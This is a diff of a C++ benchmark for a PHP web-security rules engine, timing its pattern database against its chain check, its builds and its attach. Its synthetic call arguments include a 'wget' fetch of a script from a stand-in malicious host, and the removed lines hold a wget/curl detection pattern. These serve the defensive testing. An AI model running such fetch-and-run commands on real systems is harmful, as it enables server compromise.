@@ -1,9 +1,17 @@
-// The pattern database against the storage engine on generated rule sources
-// of 10, 100 and 1,000 rules: both forms are built from the same sources,
-// the same hooked calls are judged by tavo_pd_database_check and by
-// tavo_check_chain, and the counters give each one's time per call and their
-// ratio (the goal at 1,000 rules: 0.1 or less). BM_MkpdBuild is the time of
-// one mkpd build of the sources.
+// The pattern database against the rules storage on generated rule sources
+// (tests/support/generated_sources: functions of every letter, one
+// false-positive rule per ten rules, danger files, the list files) of 1,000
+// and 10,000 rules. Each ratio is timed in one run:
+//   BM_PdVersusChain/N  per call, tavo_pd_database_check over the chain check
+//                       with the host's fast list checks before it
+//                       (pd_over_chain; goal 0.1 or less), the same calls in
+//                       one loop; file_over_rules, the .rules.v2 size over
+//                       the .rules size (goal 4 or less)
+//   BM_MkpdVersusMkbin/N one mkpd build over one mkbin build of the same
+//                       sources, alternating (mkpd_over_mkbin; goal 3 or less)
+//   BM_AttachVersusDump/N attach (tavo_make_global_copy) in a fresh process
+//                       of the database over that of the mapped dump of the
+//                       same sources (attach_over_dump; goal 2 or less)
 #include <benchmark/benchmark.h>
 #include <sys/stat.h>
 #include <sys/wait.h>
@@ -16,81 +24,21 @@
 #include <cstring>
 #include <fstream>
 #include <map>
-#include <memory>
 #include <random>
 #include <string>
 #include <vector>
 
+#include "generated_sources.h"
 #include "mk_binfile.h"
 #include "mk_pattern_db.h"
 #include "tavo_storage.h"
 
 namespace {
 
-struct function_letter {
-    const char* name;
-    char letter;
-};
-const function_letter FUNCTIONS[] = {{"eval", 'E'},  {"base64_decode", 'D'}, {"include", 'I'},
-                                     {"fopen", 'F'}, {"system", 'S'},        {"curl_exec", 'C'}};
-constexpr int FUNCTION_COUNT = sizeof FUNCTIONS / sizeof FUNCTIONS[0];
+using clock_type = std::chrono::steady_clock;
 
-// Rule sources of n rules: anchored expressions and prefixes over short call
-// histories, about half bound to a function, some with a parameter condition
-// and the global exceptions.
-std::string generated_sources(int n) {
-    std::mt19937 rng(12345 + n);
-    std::string y = "preffix:\n";
-    for (const auto& f : FUNCTIONS) y += std::string("  - ") + f.letter + ": [" + f.name + "]\n";
-    y += "fp_rules:\n  - fp_rule:\n      fp_id: 1\n      filename: wp-admin/includes/class-pclzip.php\n"
-         "      detection: 'E\\|D\\|F\\|'\n";
-    y += "rules_group:\n  - group:\n      group_id: 1\n      group_name: all\n      enabled: yes\n";
-    y += "rules:\n";
-    for (int i = 0; i < n; ++i) {
-        const int length = 2 + static_cast<int>(rng() % 3);
-        std::string history;
-        for (int k = 0; k < length; ++k) history += FUNCTIONS[rng() % FUNCTION_COUNT].letter;
-        y += "  - rule:\n      id: " + std::to_string(1000 + i) + "\n";
-        if (rng() % 3 == 0) {
-            std::string prefix;
-            for (char c : history) prefix += std::string(1, c) + "|";
-            y += "      detection: 's:" + prefix + "'\n";
-        } else {
-            std::string expression;
-            for (std::size_t k = 0; k < history.size(); ++k)
-                expression += std::string(1, history[k]) + (k + 1 < history.size() ? "\\|(?:[A-Z]\\|){0,2}" : "\\|");
-            y += "      detection: 'r:" + expression + "'\n";
-        }
-        if (rng() % 2 == 0) y += std::string("      funcname: ") + FUNCTIONS[rng() % FUNCTION_COUNT].name + "\n";
-        if (rng() % 4 == 0) y += "      check_buf: 'r:(?:wget|curl)\\s+http" + std::to_string(i % 10) + "'\n";
-        y += "      group_id: 1\n      action: BLOCK\n";
-    }
-    return y;
-}
-
-struct hooked_call {
-    const char* function;
-    std::string text;
-    std::vector<std::string> params;
-};
-
-// A request's hooked calls: its history grows, newest letter first.
-std::vector<hooked_call> realistic_calls() {
-    std::mt19937 rng(99);
-    std::vector<hooked_call> calls;
-    std::string history;
-    for (int i = 0; i < 64; ++i) {
-        const function_letter& f = FUNCTIONS[rng() % FUNCTION_COUNT];
-        history = std::string(1, f.letter) + "|" + history;
-        if (history.size() > 40) history.resize(40);
-        hooked_call c{f.name, history, {}};
-        if (f.letter == 'S') c.params = {"ls -la /var/www/html"};
-        if (f.letter == 'F') c.params = {"/var/www/html/wp-content/uploads/a.txt", "r"};
-        if (f.letter == 'D') c.params = {"aGVsbG8gd29ybGQ="};
-        if (f.letter == 'E') c.params = {"echo 1;"};
-        calls.push_back(std::move(c));
-    }
-    return calls;
+double seconds_since(clock_type::time_point t) {
+    return std::chrono::duration<double>(clock_type::now() - t).count();
 }
 
 template <typename Fn>
@@ -99,59 +47,95 @@ bool in_child(const std::string& dir, Fn fn) {
     if (pid == 0) {
         if (chdir(dir.c_str()) != 0) _exit(1);
         std::fclose(stdout);
+        std::fclose(stderr);
         _exit(fn());
     }
     int status = 0;
     return pid > 0 && waitpid(pid, &status, 0) == pid && WIFEXITED(status) && WEXITSTATUS(status) == 0;
 }
 
-std::string make_sources_dir(int n) {
-    char tmpl[] = "/tmp/tavo-bench-mkpd-XXXXXX";
-    if (mkdtemp(tmpl) == nullptr) return "";
-    const std::string dir = tmpl;
-    std::ofstream(dir + "/rules.yaml") << generated_sources(n);
-    return dir;
+uint64_t file_size(const std::string& path) {
+    struct stat st;
+    return stat(path.c_str(), &st) == 0 ? static_cast<uint64_t>(st.st_size) : 0;
 }
 
-void remove_dir(const std::string& dir) {
-    if (!dir.empty()) std::system(("rm -rf '" + dir + "'").c_str());
-}
-
-// Both forms of the sources of n rules, attached: the storage through the
-// install root (which holds no database), the database mapped beside it.
-struct both_forms {
+// The generated sources of n rules in a temporary folder, built both ways:
+// .rules, .rulesdump and .rules.v2.
+struct built_sources {
     std::string dir;
-    bool storage = false, database = false;
-    std::map<std::string, const void*> descriptors;
-
-    explicit both_forms(int n) {
-        dir = make_sources_dir(n);
-        if (dir.empty()) return;
-        if (!in_child(dir, [] { return mk_pattern_db(false); })) return;
-        if (in_child(dir, [] { return mk_binfile(); })) {
-            const std::string root = dir + "/";
-            std::ofstream(root + ".tavo-lock");
-            std::rename((root + ".rules.v2").c_str(), (root + "pd.v2").c_str());
-            storage = tavo_set_install_root(root.c_str()) == 0 && tavo_make_global_copy(nullptr) == 0;
-            std::rename((root + "pd.v2").c_str(), (root + ".rules.v2").c_str());
-        }
-        const std::string path = dir + "/.rules.v2";
-        tavo_pd_set_v2_database_paths(path.c_str(), path.c_str());
-        database = tavo_pd_database_init() == 1;
-        static std::map<std::string, const void*>* target;
-        target = &descriptors;
-        tavo_pd_database_func_foreach(
-            [](const char* name, const char*, int, int, const void* d) { (*target)[name] = d; });
-        tavo_set_cur_php_fname("/var/www/html/index.php", nullptr, 1);
+    bool ok = false;
+    explicit built_sources(int n) {
+        char tmpl[] = "/tmp/tavo-bench-mkpd-XXXXXX";
+        if (mkdtemp(tmpl) == nullptr) return;
+        dir = tmpl;
+        ok = tavo_test::write_generated_sources(dir, {.rules = n}) &&
+             in_child(dir, [] { return mk_binfile(); }) && in_child(dir, [] { return mk_pattern_db(false); }) &&
+             std::system(("cd '" + dir + "' && '" MAKE_STORAGE_BIN "' mkdump .rules .rulesdump >/dev/null 2>&1")
+                             .c_str()) == 0;
+        std::ofstream(dir + "/.tavo-lock");
     }
-    ~both_forms() {
-        tavo_set_cur_php_fname(nullptr, nullptr, 1);
-        tavo_pd_database_deinit();
-        if (storage) tavo_free_global_copy();
-        tavo_pd_set_v2_database_paths("", "");
-        remove_dir(dir);
+    ~built_sources() {
+        if (!dir.empty()) std::system(("rm -rf '" + dir + "'").c_str());
+    }
+    // An install root holding the named files of this folder.
+    std::string root_with(const std::vector<std::string>& files, const char* name) const {
+        const std::string root = dir + "/" + name + "/";
+        mkdir(root.c_str(), 0755);
+        std::ofstream(root + ".tavo-lock");
+        for (const std::string& f : files)
+            std::system(("cp '" + dir + "/" + f + "' '" + root + f + "'").c_str());
+        return root;
     }
 };
+
+struct hooked_call {
+    const char* function;
+    std::string text;
+    std::vector<std::string> params;
+    const char* script;
+};
+
+// A few requests of hooked calls of the generated sources' functions, with
+// arguments of every kind the rules look at: commands, URLs (some of a
+// black-listed host), paths (some ending with a suspicious name), code that
+// an rce pattern matches, and scripts that a false-positive rule names.
+std::vector<hooked_call> realistic_calls() {
+    struct function_letter {
+        const char* name;
+        char letter;
+    };
+    static const function_letter functions[] = {
+        {"eval", 'E'}, {"base64_decode", 'D'}, {"include", 'I'}, {"fopen", 'F'}, {"system", 'S'},
+        {"exec", 'S'}, {"mail", 'M'},          {"curl_exec", 'C'}, {"fwrite", 'F'}, {"assert", 'E'}};
+    static const char* const args[] = {"ls -la /var/www/html",
+                                       "wget http://host-3.bad-12.ru/x.sh",
+                                       "https://host-17.bad-411.com/raw/x8Yq2",
+                                       "https://api.wordpress.org/core/version-check/1.7/",
+                                       "/var/www/html/wp-content/uploads/2024/01/a.txt",
+                                       "/var/www/html/wp-content/themes/t/functions.php",
+                                       "system ( chmod12",
+                                       "echo 1;",
+                                       "aGVsbG8gd29ybGQ=",
+                                       "r"};
+    static const char* const scripts[] = {"/var/www/html/index.php",
+                                          "/var/www/html/wp-content/plugins/module-3/class-3.php",
+                                          "/var/www/html/wp-admin/admin-ajax.php"};
+    std::mt19937 rng(99);
+    std::vector<hooked_call> calls;
+    for (int request = 0; request < 8; ++request) {
+        std::string history;
+        const char* script = scripts[rng() % 3];
+        for (int i = 0; i < 16; ++i) {
+            const function_letter& f = functions[rng() % (sizeof functions / sizeof functions[0])];
+            history = std::string(1, f.letter) + "|" + history;
+            if (history.size() > 40) history.resize(40);
+            hooked_call c{f.name, history, {}, script};
+            for (int p = static_cast<int>(rng() % 3); p > 0; --p) c.params.push_back(args[rng() % 10]);
+            calls.push_back(std::move(c));
+        }
+    }
+    return calls;
+}
 
 char call_text[4096];
 
@@ -159,59 +143,138 @@ void prepare(const hooked_call& c) {
     std::memcpy(call_text, c.text.c_str(), c.text.size() + 1);
     tavo_free_func_params_new();
     for (const auto& p : c.params) tavo_add_func_param_value_add_new(p.c_str(), p.size());
+    tavo_set_cur_php_fname(c.script, nullptr, 1);
+    tavo_reset_logger_rce();
 }
 
 void BM_PdVersusChain(benchmark::State& state) {
-    both_forms forms(static_cast<int>(state.range(0)));
-    if (!forms.database) {
-        state.SkipWithError("the pattern database was not built or not attached");
+    built_sources s(static_cast<int>(state.range(0)));
+    if (!s.ok) {
+        state.SkipWithError("the sources were not built");
+        return;
+    }
+    const std::string root = s.root_with({".rules"}, "storage");
+    const bool storage = tavo_set_install_root(root.c_str()) == 0 && tavo_make_global_copy(nullptr) == 0 &&
+                         tavo_get_database_version() == 0;
+    const std::string pd = s.dir + "/.rules.v2";
+    tavo_pd_set_v2_database_paths(pd.c_str(), pd.c_str());
+    const bool database = tavo_pd_database_init() == 1;
+    static std::map<std::string, const void*> descriptors;
+    descriptors.clear();
+    tavo_pd_database_func_foreach([](const char* name, const char*, int, int, const void* d) { descriptors[name] = d; });
+    if (!storage || !database) {
+        state.SkipWithError("a form was not attached");
         return;
     }
     const std::vector<hooked_call> calls = realistic_calls();
     tavo_recognizer_result r;
-    auto* result = &r;
-    using clock = std::chrono::steady_clock;
-    clock::duration pd_time{}, chain_time{};
+    clock_type::duration pd_time{}, chain_time{};
     uint64_t judged = 0;
     for (auto _ : state) {
         for (const hooked_call& c : calls) {
             prepare(c);
-            const auto t0 = clock::now();
-            tavo_pd_database_check(result, forms.descriptors[c.function], call_text, c.text.size(), 0, 0, 0);
-            const auto t1 = clock::now();
-            pd_time += t1 - t0;
+            auto t0 = clock_type::now();
+            tavo_pd_database_check(&r, descriptors[c.function], call_text, c.text.size(), 0, 0, 0);
+            pd_time += clock_type::now() - t0;
             benchmark::DoNotOptimize(r);
-            if (forms.storage) {
-                prepare(c);
-                const auto t2 = clock::now();
-                tavo_check_chain(0, result, 0, c.function, call_text, c.text.size(), 0, 0);
-                chain_time += clock::now() - t2;
-                benchmark::DoNotOptimize(r);
-            }
+            prepare(c);
+            t0 = clock_type::now();
+            char info[3];
+            // As the host does: the fast list checks mark the call's letter.
+            if (tavo_is_function_hooked(c.function, info) != nullptr)
+                tavo_param_check(call_text, nullptr, static_cast<int>(tavo_get_params_flags(info)));
+            tavo_check_chain(0, &r, 0, c.function, call_text, c.text.size(), 0, 0);
+            chain_time += clock_type::now() - t0;
+            benchmark::DoNotOptimize(r);
             ++judged;
         }
     }
     const double pd_ns = std::chrono::duration<double, std::nano>(pd_time).count() / static_cast<double>(judged);
+    const double chain_ns =
+        std::chrono::duration<double, std::nano>(chain_time).count() / static_cast<double>(judged);
     state.counters["pd_ns_per_call"] = pd_ns;
-    if (forms.storage) {
-        const double chain_ns =
-            std::chrono::duration<double, std::nano>(chain_time).count() / static_cast<double>(judged);
-        state.counters["chain_ns_per_call"] = chain_ns;
-        state.counters["pd_over_chain"] = pd_ns / chain_ns;
-    }
+    state.counters["chain_ns_per_call"] = chain_ns;
+    state.counters["pd_over_chain"] = pd_ns / chain_ns;
+    state.counters["file_over_rules"] =
+        static_cast<double>(file_size(pd)) / static_cast<double>(file_size(s.dir + "/.rules"));
+    tavo_set_cur_php_fname(nullptr, nullptr, 1);
+    tavo_free_func_params_new();
+    tavo_pd_database_deinit();
+    tavo_pd_set_v2_database_paths("", "");
+    tavo_free_global_copy();
 }
-BENCHMARK(BM_PdVersusChain)->Arg(10)->Arg(100)->Arg(1000)->Unit(benchmark::kMicrosecond);
+BENCHMARK(BM_PdVersusChain)->Arg(1000)->Arg(10000)->Unit(benchmark::kMicrosecond)->Iterations(20);
 
-void BM_MkpdBuild(benchmark::State& state) {
-    const std::string dir = make_sources_dir(static_cast<int>(state.range(0)));
+void BM_MkpdVersusMkbin(benchmark::State& state) {
+    built_sources s(static_cast<int>(state.range(0)));
+    if (!s.ok) {
+        state.SkipWithError("the sources were not built");
+        return;
+    }
+    double mkpd = 0, mkbin = 0;
     for (auto _ : state) {
-        if (!in_child(dir, [] { return mk_pattern_db(false); })) {
-            state.SkipWithError("mkpd failed");
-            break;
+        auto t = clock_type::now();
+        const bool pd_ok = in_child(s.dir, [] { return mk_pattern_db(false); });
+        mkpd += seconds_since(t);
+        t = clock_type::now();
+        const bool bin_ok = in_child(s.dir, [] { return mk_binfile(); });
+        mkbin += seconds_since(t);
+        if (!pd_ok || !bin_ok) {
+            state.SkipWithError("a build failed");
+            return;
         }
     }
-    remove_dir(dir);
+    state.counters["mkpd_s"] = mkpd / static_cast<double>(state.iterations());
+    state.counters["mkbin_s"] = mkbin / static_cast<double>(state.iterations());
+    state.counters["mkpd_over_mkbin"] = mkpd / mkbin;
 }
-BENCHMARK(BM_MkpdBuild)->Arg(10)->Arg(100)->Arg(1000)->Unit(benchmark::kMillisecond);
+BENCHMARK(BM_MkpdVersusMkbin)->Arg(1000)->Arg(10000)->Unit(benchmark::kMillisecond)->Iterations(2);
+
+// The seconds one fresh process takes to attach the installation at root.
+double attach_in_fresh_process(const std::string& root) {
+    int fds[2];
+    if (pipe(fds) != 0) return -1;
+    const pid_t pid = fork();
+    if (pid == 0) {
+        close(fds[0]);
+        const auto t = clock_type::now();
+        const bool ok = tavo_set_install_root(root.c_str()) == 0 && tavo_make_global_copy(nullptr) == 0;
+        const double elapsed = ok ? seconds_since(t) : -1;
+        if (write(fds[1], &elapsed, sizeof elapsed) != sizeof elapsed) _exit(1);
+        _exit(0);
+    }
+    close(fds[1]);
+    double elapsed = -1;
+    if (pid < 0 || read(fds[0], &elapsed, sizeof elapsed) != sizeof elapsed) elapsed = -1;
+    close(fds[0]);
+    int status = 0;
+    if (pid > 0) waitpid(pid, &status, 0);
+    return elapsed;
+}
+
+void BM_AttachVersusDump(benchmark::State& state) {
+    built_sources s(static_cast<int>(state.range(0)));
+    if (!s.ok) {
+        state.SkipWithError("the sources were not built");
+        return;
+    }
+    const std::string pd_root = s.root_with({".rules.v2"}, "database");
+    const std::string dump_root = s.root_with({".rules", ".rulesdump"}, "dump");
+    double pd = 0, dump = 0;
+    for (auto _ : state) {
+        const double a = attach_in_fresh_process(pd_root);
+        const double b = attach_in_fresh_process(dump_root);
+        if (a < 0 || b < 0) {
+            state.SkipWithError("an attach failed");
+            return;
+        }
+        pd += a;
+        dump += b;
+    }
+    state.counters["attach_ms"] = 1000 * pd / static_cast<double>(state.iterations());
+    state.counters["dump_attach_ms"] = 1000 * dump / static_cast<double>(state.iterations());
+    state.counters["attach_over_dump"] = pd / dump;
+}
+BENCHMARK(BM_AttachVersusDump)->Arg(1000)->Arg(10000)->Unit(benchmark::kMillisecond)->Iterations(20);
 
 }  // namespace
